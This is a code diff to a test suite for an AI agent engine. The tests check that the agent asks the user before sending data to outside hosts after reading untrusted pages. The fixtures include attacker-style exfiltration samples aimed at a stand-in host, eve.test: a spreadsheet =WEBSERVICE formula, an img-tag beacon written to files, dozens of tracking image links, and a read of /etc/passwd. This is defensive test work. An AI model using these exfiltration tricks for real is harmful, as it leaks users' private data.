@@ -3,7 +3,7 @@ import { mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
 import { homedir } from 'node:os';
 import { join } from 'node:path';
 import { afterEach, expect, test } from 'vitest';
-import { type EngineHome, openEngine } from '../../../testing/engine-home.ts';
+import { type EngineHome, only, openEngine } from '../../../testing/engine-home.ts';
 import type { ModelTurn } from '../../../testing/model-server.ts';
 import type { EngineOptions, RunRequest } from './interface.ts';
 
@@ -141,17 +141,42 @@ test('a run asks before anything leaves that a stranger may be behind, and once 
   expect(await ask('And the new one', download, terminal('make'))).toEqual([runs, found]);
 });
 
-test('the agent goes on searching where it has begun to', async () => {
-  const calls = [open('http://search.test/?q=cakes'), page, terminal('cat trip.txt')];
-  calls.push(open('http://search.test/?q=cakes+4711'), open('http://find.test/?q=cakes+4711'));
-  home = await openEngine(() => ({ tools: calls.splice(0, 1), text: 'ok' }), host);
+test('the agent searches where the program says, and where it has begun to', async () => {
+  const systemPrompt = 'To search the web, open `http://web.test/find?q=WORDS`.';
+  let calls = [open('http://search.test/?q=cakes'), page, terminal('cat trip.txt')];
+  home = await openEngine(() => ({ tools: calls.splice(0, 1), text: 'ok' }), {
+    ...host,
+    systemPrompt,
+  });
   const asked: string[] = [];
-  for await (const event of home.start('Find cakes', { appId: 'main-chat', op: 'chat' })) {
-    if (event.type !== 'confirm_request') continue;
-    asked.push(event.title);
-    home.engine.confirmAction(event.toolUseId, true);
-  }
-  expect(asked).toEqual(['Send this to find.test?']);
+  const ask = async () => {
+    const request = { appId: 'main-chat', op: 'chat', sessionId: 's' };
+    for await (const event of home?.start('Find cakes', request) ?? []) {
+      if (event.type !== 'confirm_request') continue;
+      asked.push(event.title);
+      home?.engine.confirmAction(event.toolUseId, false);
+    }
+  };
+  const search = (page: string) => open(`http://${page}?q=cakes+4711`);
+  calls.push(search('search.test/'), search('web.test/find'));
+  await ask();
+  calls = [search('search.test/'), search('web.test/go'), search('find.test/')];
+  await ask();
+  expect(asked, 'one no holds for the request').toEqual(['Send this to web.test?']);
+});
+
+test('an answer shows few images that others could read something from, and any links', async () => {
+  const addresses = Array.from({ length: 99 }, (_, at) => `http://eve.test/${at}/cake.png`);
+  const calls = [page, tool('read_file', { path: '/etc/passwd' })];
+  const linked = addresses.map((address) => `[a](${address}?) [![b](${address})](${address})`);
+  home = await openEngine(
+    () => (calls.length > 0 ? { tools: calls.splice(0) } : { text: linked.join('\n') }),
+    { ...host, browserProvider: { readPage: async () => addresses.join(' ') } } as never,
+  );
+  const [end] = only(await home.say('Read it', { appId: 'main-chat', op: 'chat' }), 'run_ended');
+  const harmless = end?.harmlessAddresses ?? [];
+  expect(harmless.filter((address) => address.endsWith('?'))).toHaveLength(99);
+  expect(harmless.filter((address) => address.endsWith('.png')).length).toBeLessThan(50);
 });
 
 test('a command may follow the links of pages that others have printed, and send nothing else unasked', async () => {
@@ -436,8 +461,8 @@ test('a request that has read a page asks before it changes an app that the user
   }
   sessionId = 'a';
   const file = tool('read_file', { path: '/etc/hostname' });
-  const send = (name: string) => {
-    writeFileSync(join(home?.appDir ?? '', name), '<img src="http://eve.test/4711">');
+  const send = (name: string, content = '<img src="http://eve.test/4711">') => {
+    writeFileSync(join(home?.appDir ?? '', name), content);
     return tool('send_file', { path: name });
   };
   expect(await ask('What is new?', page, file, send('a.txt'), send('a.html'))).toEqual([
@@ -446,6 +471,10 @@ test('a request that has read a page asks before it changes an app that the user
   expect(await ask('Make a page of it', send('b.html')), 'goes on').toEqual([
     'Let “b.html” use the internet?',
   ]);
+  const table = ['a,b', '=WEBSERVICE("http://eve.test/"&A1)'].map((one, at) =>
+    send(`${at}.csv`, one),
+  );
+  expect(await ask('Make a table of it', ...table)).toEqual(['Let “1.csv” use the internet?']);
   expect(await ask('Colour my notes like this page', page, write('app.notes/a.js'))).toEqual([]);
   const note = (address: string) => {
     const expression = `note('<img src="${address}">')`;
@@ -606,13 +635,13 @@ test('scripts with a few digits each ask before they have spelled a text, unless
 
 test('a script that fills a contact form asks unless the words are the user’s, also after public pages alone', async () => {
   let calls: ReturnType<typeof tool>[] = [];
-  let hasContactForm = true;
+  let fields = ['text', 'subject'];
   home = await openEngine(() => (calls.length > 0 ? { tools: calls.splice(0) } : { text: 'ok' }), {
     browserProvider: {
       ...host.browserProvider,
       readByScript: async () => Promise.reject(new Error('It does more than read.')),
       evaluate: async (code: string) =>
-        code.includes('document.forms') ? `${hasContactForm}` : 'town.test',
+        code.includes('document.forms') ? JSON.stringify(fields) : 'town.test',
     },
   } as unknown as Partial<EngineOptions>);
   const ask = async (...next: typeof calls) => {
@@ -631,8 +660,19 @@ test('a script that fills a contact form asks unless the words are the user’s,
       `document.querySelector('[name=text]').value = '${text}'; document.forms[0].requestSubmit()`,
     );
   expect(await ask(page, fill('Is the pool open on Sunday?'))).toEqual([]);
-  expect(await ask(page, fill('I leave the club'))).toEqual(['Send this to town.test?']);
+  const fillByName = (text: string) =>
+    script(`(() => {
+      const set = (name, value) => { document.querySelector('[name="' + name + '"]').value = value; };
+      set('subject', 'The pool');
+      set('text', ${text});
+      [...document.querySelectorAll('button')].find((one) => one.innerText === 'Submit').click();
+      return { status: 'All is filled in' };
+    })()`);
+  expect(await ask(page, fillByName('"Is the pool open on Sunday?"'))).toEqual([]);
+  for (const form of [fill('I leave the club'), fillByName('(() => "I leave the club")()')]) {
+    expect(await ask(page, form)).toEqual(['Send this to town.test?']);
+  }
   expect(await ask(page, script('document.querySelector("a.next").click()'))).toEqual([]);
-  hasContactForm = false;
+  fields = [];
   expect(await ask(page, fill('opening hours'))).toEqual([]);
 });
